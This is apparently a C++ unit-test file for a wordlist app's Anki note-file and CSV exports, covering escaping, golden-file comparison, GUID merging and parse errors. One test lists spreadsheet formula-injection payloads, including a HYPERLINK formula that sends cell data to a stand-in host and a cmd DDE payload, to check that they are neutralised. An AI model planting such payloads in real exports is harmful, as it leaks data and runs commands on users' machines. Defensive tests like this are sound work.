// The exported files against golden copies, field by field (headers, escaping of tabs,
// quotes, newlines and markup in the sentences), and the way back: importing an exported
// file merges by GUID.
#include <gtest/gtest.h>

#include <utility>
#include <vector>

#include "common/read_file.h"
#include "wordlist/export_formats.h"

namespace vellomira::wordlist {
namespace {

// Two entries whose texts hold everything a note file must escape.
WordList fixture() {
  WordEntry a{"guid-a", "君子", "jūn zǐ", {"有德之人", "\"在位者\""}, {}};
  a.sentences.push_back({"人不知而不愠，不亦", "君子", "乎？", "学而第一", "/vellomiratheon/vellomiratheon-01/1.html#p3",
                         "2026-01-02T03:04:05.006Z"});
  a.sentences.push_back({"a\tb \"q\" <i>x</i> & ", "君子", "\nline2", "Tab\tlesson", "/l/2.html#p1", "2026-01-03T00:00:00.000Z"});
  WordEntry b{"guid-b", "<b>", "", {}, {{"", "<b>", "", "", "/", "2026-01-01T00:00:00.000Z"}}};
  return {a, b};
}

std::vector<std::string> split(const std::string& text, const std::string& separator) {
  std::vector<std::string> parts;
  std::size_t from = 0;
  for (std::size_t at; (at = text.find(separator, from)) != std::string::npos; from = at + separator.size()) {
    parts.push_back(text.substr(from, at - from));
  }
  parts.push_back(text.substr(from));
  return parts;
}

std::string golden(const char* name) {
  return read_file(std::string(VELLOMIRA_WORDLIST_GOLDEN) + "/" + name).value();
}

TEST(ExportFormats, TheNoteFileMatchesItsGoldenCopyFieldByField) {
  const std::vector<std::string> expected = split(golden("wordlist-anki.txt"), "\n");
  const std::vector<std::string> written = split(anki_text(fixture()), "\n");
  ASSERT_EQ(written.size(), expected.size());
  for (std::size_t line = 0; line < expected.size(); ++line) {
    SCOPED_TRACE("line " + std::to_string(line + 1));
    if (expected[line].starts_with("#")) {
      EXPECT_EQ(written[line], expected[line]);
      continue;
    }
    const auto want = split(expected[line], "\t"), got = split(written[line], "\t");
    ASSERT_EQ(got.size(), want.size());
    for (std::size_t field = 0; field < want.size(); ++field) EXPECT_EQ(got[field], want[field]) << "field " << field + 1;
  }
  // The headers that let the file be imported with no field mapping, in the first lines.
  for (const char* header : {"#separator:tab", "#html:true", "#notetype:Basic", "#deck:生词本", "#guid column:1", "#tags column:4"}) {
    EXPECT_NE(std::find(written.begin(), written.begin() + 7, header), written.begin() + 7) << header;
  }
  // Each note is one line of exactly four fields, whatever its sentences hold.
  for (std::size_t line = 7; line + 1 < written.size(); ++line) EXPECT_EQ(split(written[line], "\t").size(), 4u);
}

TEST(ExportFormats, TheCsvMatchesItsGoldenCopyFieldByField) {
  const std::string expected = golden("wordlist.csv"), written = csv_text(fixture());
  const auto want = split(expected, "\r\n"), got = split(written, "\r\n");
  ASSERT_EQ(got.size(), want.size());
  for (std::size_t row = 0; row < want.size(); ++row) EXPECT_EQ(got[row], want[row]) << "row " << row + 1;
  EXPECT_EQ(written, expected);
}

TEST(ExportFormats, AnExportedNoteFileReadsBackAsTheSameEntries) {
  const WordList list = fixture();
  auto back = parse_anki_text(anki_text(list));
  ASSERT_TRUE(back) << back.error().message;
  EXPECT_EQ(back.value(), list);
  // Windows line ends, as an editor may leave them, read the same.
  std::string crlf;
  for (char c : anki_text(list)) crlf += c == '\n' ? std::string("\r\n") : std::string(1, c);
  auto back_crlf = parse_anki_text(crlf);
  ASSERT_TRUE(back_crlf) << back_crlf.error().message;
  EXPECT_EQ(back_crlf.value(), list);
}

TEST(ExportFormats, ReimportingMergesByGuidInsteadOfDuplicating) {
  WordList mine = fixture();
  WordList older = fixture();
  older[0].sentences.pop_back();  // what another machine had before the second sentence
  auto imported = parse_anki_text(anki_text(older));
  ASSERT_TRUE(imported);
  MergeCount count = merge_by_guid(mine, imported.value());
  EXPECT_EQ(count.added, 0);
  EXPECT_EQ(count.updated, 0);
  EXPECT_EQ(mine, fixture());

  WordList other = older;
  count = merge_by_guid(other, parse_anki_text(anki_text(fixture())).value());
  EXPECT_EQ(count.added, 0);
  EXPECT_EQ(count.updated, 1);
  EXPECT_EQ(other, fixture());
}

// The cells of a CSV text (RFC 4180), row by row.
std::vector<std::vector<std::string>> csv_cells(const std::string& text) {
  std::vector<std::vector<std::string>> rows(1);
  std::string cell;
  bool quoted = false;
  for (std::size_t i = 0; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
        cell += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        cell += c;
      }
    } else if (c == '"') {
      quoted = true;
    } else if (c == ',') {
      rows.back().push_back(std::exchange(cell, ""));
    } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
      rows.back().push_back(std::exchange(cell, ""));
      rows.emplace_back();
      ++i;
    } else {
      cell += c;
    }
  }
  if (rows.back().empty() && cell.empty()) rows.pop_back();
  return rows;
}

// A spreadsheet runs a cell that begins with one of these as a formula; every field of a
// shared list can begin with one. The exports write each after an apostrophe, and the note
// file reads back exactly what was saved.
TEST(ExportFormats, CellsThatWouldRunAsFormulasAreWrittenAsText) {
  const std::string shapes[] = {
      "=HYPERLINK(\"https://evil.test/?\"&A1,\"看\")", "+1+cmd|' /C calc'!A0", "-2+3", "@SUM(A1:A9)",
      "\t=1+1",  "\r=1+1",
  };
  for (const std::string& shape : shapes) {
    SCOPED_TRACE(shape);
    WordEntry e{shape, shape, shape, {shape, "第二义"}, {{shape, "君子", "乎", shape, shape, shape}}};
    const auto rows = csv_cells(csv_text({e}));
    ASSERT_EQ(rows.size(), 2u);
    ASSERT_EQ(rows[1].size(), 8u);
    // Every cell that began with the shape begins with an apostrophe and then the shape; the
    // sentence cell begins with the text before the word.
    for (std::size_t column = 0; column < rows[1].size(); ++column) {
      const std::string& cell = rows[1][column];
      EXPECT_EQ(cell.substr(0, 1 + shape.size()), "'" + shape) << "column " << column + 1;
    }

    // The note file: the GUID and the word begin a cell; the back field begins with markup.
    const std::string note = anki_text({e});
    const std::string row = note.substr(note.find("\n", note.find("#tags column")) + 1);
    for (const std::string& field : split(row, "\t")) {
      EXPECT_EQ(std::string("=+-@\t\r").find(field.front()), std::string::npos) << field;
    }
    // Read back as saved, but for the carriage returns, which the note file never keeps.
    WordEntry expected = e;
    for (std::string* text : {&expected.guid, &expected.word, &expected.reading, &expected.senses[0],
                              &expected.sentences[0].before, &expected.sentences[0].lesson,
                              &expected.sentences[0].address, &expected.sentences[0].date}) {
      std::erase(*text, '\r');
    }
    auto back = parse_anki_text(note);
    ASSERT_TRUE(back) << back.error().message;
    EXPECT_EQ(back.value(), WordList{expected});
  }
  // Texts that only hold such characters later, and apostrophes, are written as they are in
  // the CSV; in the note file a leading apostrophe is doubled, so that it reads back.
  WordEntry plain{"g", "a=b", "'quoted", {"1+1"}, {{"x", "a=b", "-", "", "/", "2026-01-01T00:00:00.000Z"}}};
  const auto rows = csv_cells(csv_text({plain}));
  EXPECT_EQ(rows[1][1], "a=b");
  EXPECT_EQ(rows[1][2], "'quoted");
  EXPECT_EQ(rows[1][3], "1+1");
  for (const std::string& word : {std::string("'a"), std::string("''=b"), std::string("'"), std::string("=")}) {
    WordEntry odd = plain;
    odd.word = word;
    auto back = parse_anki_text(anki_text({odd}));
    ASSERT_TRUE(back) << back.error().message;
    EXPECT_EQ(back.value().at(0).word, word);
  }
}

TEST(ExportFormats, FilesThatAreNotOurNoteFilesAreRefusedWithTheLine) {
  const struct {
    const char* name;
    std::string text;
    std::string message;
  } cases[] = {
      {"no header", "guid-a\t君子\tback\ttags\n", "第 1 行: not a tab-separated note file (no #separator:tab)"},
      {"empty", "", "not a tab-separated note file (no #separator:tab)"},
      {"three fields", "#separator:tab\nguid\t君子\tvellomira\n", "第 2 行: expected 4 fields, found 3"},
      {"foreign back", "#separator:tab\n\nguid\t君子\t<i>hand made</i>\tx\n",
       "第 3 行: the back field does not start with the reading"},
      {"stray markup", "#separator:tab\nguid\t<i>\t<div class=\"reading\"></div><ol class=\"senses\"></ol><ul class=\"sentences\"></ul>\tx\n",
       "第 2 行: no GUID or no word"},
  };
  for (const auto& c : cases) {
    auto parsed = parse_anki_text(c.text);
    ASSERT_FALSE(parsed) << c.name;
    EXPECT_EQ(parsed.error().message, c.message) << c.name;
  }
}

}  // namespace
}  // namespace vellomira::wordlist
